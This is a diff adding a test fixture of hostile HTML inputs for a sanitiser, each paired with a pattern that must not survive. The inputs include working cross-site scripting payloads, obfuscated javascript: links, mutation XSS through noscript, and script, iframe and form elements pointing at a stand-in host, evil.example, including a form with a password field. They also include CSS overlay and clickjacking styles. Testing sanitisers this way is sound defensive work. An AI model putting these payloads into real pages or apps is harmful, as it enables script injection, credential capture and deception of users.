@@ -1,0 +1,38 @@
+// HTML that must come out of the sanitiser harmless: what could run, load, escape its box or borrow
+// the app's look. Every view of server HTML is tested against it. Only test files import this.
+
+/** [what, input, text that must not remain in what is drawn] */
+export const HOSTILE_HTML: ReadonlyArray<[string, string, RegExp]> = [
+  ['img onerror', '<img src=x onerror="alert(1)">', /onerror|alert/i],
+  ['javascript: link', '<a href="javascript:alert(1)">go</a>', /javascript|href/i],
+  ['javascript: with entities and spaces', '<a href=" &#106;ava&#x73;cript:alert(1)">go</a>', /href/i],
+  ['javascript: split by a tab', '<a href="java\tscript:alert(1)">go</a>', /href/i],
+  ['vbscript: link', '<a href="vbscript:msgbox(1)">go</a>', /href/i],
+  ['data: link', '<a href="data:text/html,<script>alert(1)</script>">go</a>', /href|script/i],
+  ['data: picture', '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=">', /src/i],
+  ['script element', '<p>a</p><script>alert(1)</script>', /script|alert/i],
+  ['script in upper case', '<SCRIPT SRC=//evil.example/x.js></SCRIPT>', /script|evil/i],
+  ['iframe', '<iframe src="https://evil.example"></iframe>', /iframe|evil/i],
+  ['frameset', '<frameset><frame src="https://evil.example"></frameset>', /frame|evil/i],
+  ['object and embed', '<object data="x.swf"></object><embed src="x.swf">', /object|embed|swf/i],
+  ['form and inputs', '<form action="https://evil.example"><input name="pwd"><button>ok</button></form>', /form|input|button|evil/i],
+  ['style url(javascript:)', '<p style="background:url(javascript:alert(1))">x</p>', /url|javascript|style/i],
+  ['style url() of a picture', '<p style="background-image:url(https://evil.example/track.png)">x</p>', /url|evil/i],
+  ['style expression()', '<p style="width:expression(alert(1))">x</p>', /expression|alert/i],
+  ['style escaped url', '<p style="background:\\75rl(x)">x</p>', /75rl|style/i],
+  ['style that lays content over the app', '<div style="position:fixed;top:0;left:0;z-index:9999">x</div>', /position|z-index|top/i],
+  ['style element', '<style>body{display:none}</style><p>x</p>', /style|display/i],
+  ['svg with onload', '<svg onload="alert(1)"><circle r="1"/></svg>', /svg|onload|alert/i],
+  ['mutation through noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>', /onerror|alert/i],
+  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">', /meta|evil/i],
+  ['base element', '<base href="https://evil.example/">', /base|evil/i],
+  ['link element', '<link rel="stylesheet" href="https://evil.example/x.css">', /link|evil/i],
+  ['class borrowed from the app', '<div class="van-overlay">x</div>', /class|overlay/i],
+  ['target of a link', '<a href="https://shop.example" target="_top">x</a>', /target/i],
+  ['a picture pulled up over the goods name', '<img src="/p.png" style="margin-top:-1512px;width:100%;height:300px">', /margin|-1512/i],
+  ['a float with negative margins over the details', '<div style="float:left;margin:-400px 0 0 -200px;width:100%;height:2000px">x</div>', /margin|2000px/i],
+  ['absolute content pinned to a corner', '<p style="position:absolute;bottom:0;right:0;inset:0">x</p>', /position|bottom|right|inset/i],
+  ['sticky content', '<p style="position:sticky;top:0">x</p>', /position|top/i],
+  ['content moved by a transform', '<p style="transform:translateY(-500px);translate:0 -500px;rotate:45deg;scale:4">x</p>', /transform|translate|rotate|scale/i],
+  ['content stacked above the app', '<p style="z-index:2147483647">x</p>', /z-index/i],
+]
